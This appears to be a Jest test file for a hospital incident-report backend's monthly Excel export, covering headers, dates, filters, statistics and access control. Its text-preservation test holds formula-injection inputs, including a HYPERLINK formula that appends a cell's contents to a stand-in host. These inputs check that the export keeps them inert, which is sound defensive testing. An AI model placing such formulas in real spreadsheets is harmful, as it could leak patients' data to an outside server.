// The month's workbook, read back with the library that wrote it: texts stay texts whatever they
// begin with, moments are dates of the hospital's clock, the header is frozen and filtered, and
// the second sheet holds the month's figures.
import { PassThrough } from 'node:stream';

import ExcelJS from 'exceljs';

import {
  type Call,
  client,
  dateTimeText,
  loginAdmin,
  newReporter,
  type Session,
  startTestBackend,
  submitReport,
  type TestBackend,
} from './helpers';

let backend: TestBackend;
let call: Call;
let admin: Session;
let reporter: Session;
/**
 * Collects the backend's output across the tests; it is not cleared between them, so a check looks
 * for a line in it rather than comparing the whole.
 */
let log = '';
/** The moment the reports arrive: 09:30 on 14 December 2026 in the hospital (UTC+7). */
const ARRIVAL = Date.parse('2026-12-14T09:30:00+07:00');
const INCIDENT = Date.parse('2026-12-13T22:15:00+07:00');

// The fixed clock puts the reports in December 2026, the month that PATH asks for, whatever day
// the tests run. The level is info because the first test reads the export's line from this log.
beforeAll(async () => {
  const logStream = new PassThrough();
  logStream.on('data', (c: Buffer) => (log += c.toString()));
  backend = await startTestBackend({ logLevel: 'info' }, { logStream, reportClock: () => ARRIVAL });
  call = client(backend.url);
  admin = await loginAdmin(call);
  reporter = await newReporter(call);
});
afterAll(() => backend.stop());
// Accounts survive from test to test, reports do not: the counts below, such as 3 in the
// statistics and 131 in the large month, rely on an empty table.
beforeEach(() => backend.db.deleteFrom('reports').execute());

const PATH = '/api/laporan/rekap/xlsx?month=12&year=2026';

/**
 * A null token sends no authorization header at all. The default applies to undefined alone, so
 * null reaches the function as given.
 */
async function download(path = PATH, token: string | null = admin.token) {
  const res = await fetch(backend.url + path, {
    headers: token ? { authorization: `Bearer ${token}` } : {},
  });
  return { res, bytes: Buffer.from(await res.arrayBuffer()) };
}

async function workbookOf(bytes: Buffer): Promise<ExcelJS.Workbook> {
  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load(bytes as unknown as ArrayBuffer);
  return workbook;
}

/** The reports' sheet as cells by the header's labels. */
function reportRows(workbook: ExcelJS.Workbook) {
  const sheet = workbook.getWorksheet('Laporan')!;
  // ExcelJS counts columns from 1 and leaves index 0 of the values empty, hence the slice here and
  // i + 1 below: the first label belongs to column 1.
  const labels = (sheet.getRow(1).values as unknown[]).slice(1).map((v) => cellText(v));
  const rows: Record<string, ExcelJS.Cell>[] = [];
  sheet.eachRow((row, n) => {
    if (n === 1) return;
    rows.push(Object.fromEntries(labels.map((label, i) => [label, row.getCell(i + 1)])));
  });
  return { sheet, labels, rows };
}

/** The text of a cell's value, whichever form of text the library read. */
function cellText(value: unknown): string {
  // Numbers, dates and empty cells end in the throw, so a text that was turned into a number fails
  // its test instead of passing by conversion.
  if (typeof value === 'string') return value;
  const rich = (value as ExcelJS.CellRichTextValue | null)?.richText;
  if (rich) return rich.map((r) => r.text).join('');
  throw new Error(`not a text: ${JSON.stringify(value)}`);
}

const TEXT_TYPES = [ExcelJS.ValueType.String, ExcelJS.ValueType.RichText];

describe("the month's workbook", () => {
  it('is a download for administrators, never cached, logged with who took which month', async () => {
    await submitReport(call, reporter, {});
    const { res, bytes } = await download();
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe(
      'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
    );
    expect(res.headers.get('content-disposition')).toBe(
      'attachment; filename="rekap-laporan-2026-12.xlsx"',
    );
    expect(res.headers.get('cache-control')).toBe('no-store');
    // Written as it is read: no length known beforehand.
    expect(res.headers.get('transfer-encoding')).toBe('chunked');
    // A zip file, as every workbook is.
    expect(bytes.subarray(0, 2).toString()).toBe('PK');
    // The log holds one JSON object a line; the filter drops the empty piece after the last line
    // break, which JSON.parse would reject.
    const lines = log
      .split('\n')
      .filter(Boolean)
      .map((l) => JSON.parse(l));
    expect(lines).toContainEqual(
      expect.objectContaining({
        msg: 'month recapitulation exported',
        admin: Number(admin.id_user),
        year: 2026,
        month: 12,
        kind: 'xlsx',
      }),
    );
  });

  it('keeps every text as text, whatever it begins with', async () => {
    // Values a spreadsheet tends to reinterpret: formula openings (=, +, -, @), leading zeros, an
    // exponent, a date. The incident adds outer spaces, a line break, a character stored as a
    // surrogate pair, and _x0041_, which the xlsx format reads as an escape for A unless it is
    // escaped itself.
    const texts: Record<string, string> = {
      nama_pasien: '=HYPERLINK("http://contoh.invalid/?d="&B2,"Klik")',
      no_rekam_medis: '00123456',
      umur: '+6281234567',
      ruangan: '-1+1',
      asuransi: '@SUM(1+1)',
      jenis_kelamin_pasien: '1e5',
      insiden: '  jatuh  \nbaris kedua _x0041_ 😷',
      tempat_insiden: '12/12/2026',
    };
    await submitReport(call, reporter, texts);
    const { rows, labels } = reportRows(await workbookOf((await download()).bytes));
    expect(rows).toHaveLength(1);
    const byField: Record<string, string> = {
      nama_pasien: 'Nama Pasien',
      no_rekam_medis: 'Nomor MR',
      umur: 'Umur',
      ruangan: 'Ruangan',
      asuransi: 'Penanggung biaya pasien',
      jenis_kelamin_pasien: 'Jenis Kelamin',
      insiden: 'Insiden',
      tempat_insiden: 'Tempat Insiden',
    };
    for (const [field, text] of Object.entries(texts)) {
      const cell = rows[0][byField[field]];
      // The comparisons carry the field's name, so that a failure tells which text broke.
      expect([field, TEXT_TYPES.includes(cell.type)]).toEqual([field, true]);
      expect([field, cellText(cell.value)]).toEqual([field, text]);
      // Typed in again, the cell stays text as well.
      expect([field, cell.numFmt]).toEqual([field, '@']);
    }
    // 27 columns end at AA (26 letters, then one more), the range the header test expects in its
    // filter.
    expect(labels).toHaveLength(27);
    // No cell of the sheet is a formula.
    for (const cell of Object.values(rows[0]))
      expect(cell.type).not.toBe(ExcelJS.ValueType.Formula);
  });

  it("writes moments as dates of the hospital's clock and the report's number as a number", async () => {
    const id = await submitReport(call, reporter, {
      waktu_kejadian_insiden: dateTimeText(new Date(INCIDENT)),
    });
    const { rows } = reportRows(await workbookOf((await download()).bytes));
    const row = rows[0];
    expect(row['Nomor Laporan'].value).toBe(id);
    // A spreadsheet date has no zone: it reads as the hospital's clock read.
    const dates = [
      ['Tanggal Laporan Dikirim', Date.UTC(2026, 11, 14, 9, 30)],
      ['Waktu Insiden', Date.UTC(2026, 11, 13, 22, 15)],
      // 14 days for answers that suggest no grade, passing at midnight.
      ['Batas Investigasi', Date.UTC(2026, 11, 29)],
    ] as const;
    // The wall clock is compared as if it were UTC: a report sent at 09:30+07:00 must read 09:30,
    // not 02:30. For the deadline, 14 December plus 14 days is the 28th, and the midnight that
    // ends it is 29 December 00:00. Month 11 is December, as Date counts months from 0.
    for (const [label, wall] of dates) {
      const cell = row[label];
      expect([label, cell.type, cell.numFmt]).toEqual([
        label,
        ExcelJS.ValueType.Date,
        'dd/mm/yyyy hh:mm',
      ]);
      expect([label, (cell.value as Date).getTime()]).toEqual([label, wall]);
    }
    expect(row['Status'].text).toBe('dalam antrian');
  });

  it('freezes and filters the header row', async () => {
    await submitReport(call, reporter, {});
    const { sheet, labels } = reportRows(await workbookOf((await download()).bytes));
    expect(sheet.views[0]).toMatchObject({ state: 'frozen', ySplit: 1 });
    expect(sheet.autoFilter).toBe('A1:AA1');
    // The name of the filtered range, without which LibreOffice shows no filter.
    expect(sheet.workbook.definedNames.model).toEqual([
      { name: '_xlnm._FilterDatabase', ranges: ['Laporan!$A$1:$AA$1'] },
    ]);
    expect(labels.slice(0, 3)).toEqual(['Nomor Laporan', 'Tanggal Laporan Dikirim', 'Nama Pasien']);
    expect(labels.at(-1)).toBe('Batas Investigasi');
    expect(sheet.getRow(1).font).toMatchObject({ bold: true });
  });

  it("holds the month's figures on a second sheet, as the statistics give them", async () => {
    for (const tempat of ['Kamar 3', ' kamar 3', '=Kamar 9']) {
      await submitReport(call, reporter, {
        tempat_insiden: tempat,
        waktu_kejadian_insiden: dateTimeText(new Date(ARRIVAL - 72 * 3600_000)),
      });
    }
    const figures = (
      await call('GET', '/api/laporan/statistik?month=12&year=2026', { token: admin.token })
    ).body.data;
    const workbook = await workbookOf((await download()).bytes);
    expect(workbook.worksheets.map((w) => w.name)).toEqual([
      'Laporan',
      'Statistik',
      'Rencana Tindakan',
    ]);
    const sheet = workbook.getWorksheet('Statistik')!;
    const lines: unknown[][] = [];
    sheet.eachRow((row) =>
      lines.push(
        (row.values as unknown[])
          .slice(1)
          .map((v) => (typeof v === 'number' || v === null || v === undefined ? v : cellText(v))),
      ),
    );
    const line = (first: string) => lines.find((l) => l[0] === first);
    expect(lines[0]).toEqual(['Rekap laporan Desember 2026']);
    expect(line('Total laporan')).toEqual(['Total laporan', 3]);
    expect(line('Dilaporkan lebih dari 2 x 24 jam')).toEqual([
      'Dilaporkan lebih dari 2 x 24 jam',
      3,
      1,
    ]);
    expect(line('Dalam Antrian')).toEqual(['Dalam Antrian', 3]);
    expect(line('Belum dinilai')).toEqual(['Belum dinilai', 3]);
    expect(figures.tempat_insiden).toEqual([
      { nama: 'Kamar 3', jumlah: 2 },
      { nama: '=Kamar 9', jumlah: 1 },
    ]);
    expect(line('1. Kamar 3')).toEqual(['1. Kamar 3', 2]);
    expect(line('2. =Kamar 9')).toEqual(['2. =Kamar 9', 1]);
    const december = line('Desember')!;
    expect(december).toEqual(['Desember', 0, 0, 0, 0, 3, 3]);
    expect(lines.filter((l) => /^(Januari|November)$/.test(String(l[0])))).toHaveLength(2);
    // The month's news items stand after the reports' figures.
    expect(lines.at(-1)).toEqual(['Berita yang terbit', 0]);
  });

  it('writes a month larger than one read of the database whole, each report once and in order', async () => {
    const first = await submitReport(call, reporter, {});
    // 130 more of the same report, straight into the database.
    const { id: _, ...row } = await backend.db
      .selectFrom('reports')
      .selectAll()
      .where('id', '=', first)
      .executeTakeFirstOrThrow();
    // The id is left out, so the database numbers the copies itself. They share the first report's
    // arrival time, which leaves the id to set their order.
    await backend.db
      .insertInto('reports')
      .values(Array.from({ length: 130 }, () => row))
      .execute();
    const { rows } = reportRows(await workbookOf((await download()).bytes));
    const ids = rows.map((r) => r['Nomor Laporan'].value as number);
    expect(ids).toHaveLength(131);
    // Sorts a copy, since sort works in place and would otherwise compare the list with itself;
    // the comparator puts 10 after 9, which the default text order would not. Equal neighbours
    // would pass here, so the set below catches a report written twice.
    expect(ids).toEqual([...ids].sort((a, b) => a - b));
    expect(new Set(ids).size).toBe(131);
  });

  it('is refused for a month without reports, which the app tells its user', async () => {
    const res = await call('GET', '/api/laporan/rekap/xlsx?month=2&year=2026', {
      token: admin.token,
    });
    expect(res.status).toBe(404);
    expect(res.body).toEqual({ code: '404', message: 'Belum ada laporan pada bulan ini' });
  });

  // The tokens are functions because this table is built before beforeAll has logged anyone in;
  // reading reporter.token here directly would fail.
  it.each([
    ['a reporter', () => reporter.token, 403],
    ['no session', () => null, 401],
  ])('is refused to %s', async (_, token, status) => {
    expect((await download(PATH, token())).res.status).toBe(status);
  });
});
